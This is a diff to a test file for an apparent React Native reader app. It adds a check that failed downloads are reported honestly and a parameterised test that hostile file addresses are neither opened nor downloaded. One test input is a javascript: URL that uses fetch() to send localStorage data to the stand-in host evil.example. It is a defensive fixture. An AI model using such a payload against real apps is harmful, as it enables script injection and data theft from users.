@@ -172,7 +172,7 @@ describe('the blog reader', () => {
     expect(alertSpy).not.toHaveBeenCalled();
   });
 
-  it('reports nothing when a download fails', async () => {
+  it('says so when a download fails, never that it has downloaded', async () => {
     stubServer(() => 'fail');
     await render(
       <>
@@ -186,7 +186,28 @@ describe('the blog reader', () => {
     await act(async () => running.fail());
     expect(screen.queryByText('File Downloading')).toBeNull();
     expect(screen.queryByText('List has downloaded.')).toBeNull();
+    expect(screen.getByText('Download Failed.')).toBeTruthy();
   });
+
+  it.each(['javascript:fetch("//evil.example/?"+localStorage.length)', 'data:application/pdf;base64,JVBERi0=', 'file:///sdcard/a.pdf'])(
+    'opens and downloads nothing for a file address %s',
+    async (address) => {
+      const sent = stubServer(() => 'fail');
+      await render(
+        <>
+          <BooksWebView navigation={readerNavigation()} route={{ name: 'BooksWebView', params: { data: address, type: 'pdf', title: 'Trap' } }} />
+          <ToastHost />
+        </>,
+      );
+      expect(screen.queryByLabelText('Document viewer')).toBeNull();
+      expect(screen.getByText('This file cannot be opened.')).toBeTruthy();
+      await fireEvent.press(screen.getByLabelText('Download'));
+      expect(systemDownloads.downloadFile).not.toHaveBeenCalled();
+      expect(screen.getByText('Download Failed.')).toBeTruthy();
+      expect(screen.queryByText('Trap has downloaded.')).toBeNull();
+      expect(sent).toHaveLength(0);
+    },
+  );
 });
 
 it('a later pull whose answer comes first is replaced by the last answer to arrive', async () => {
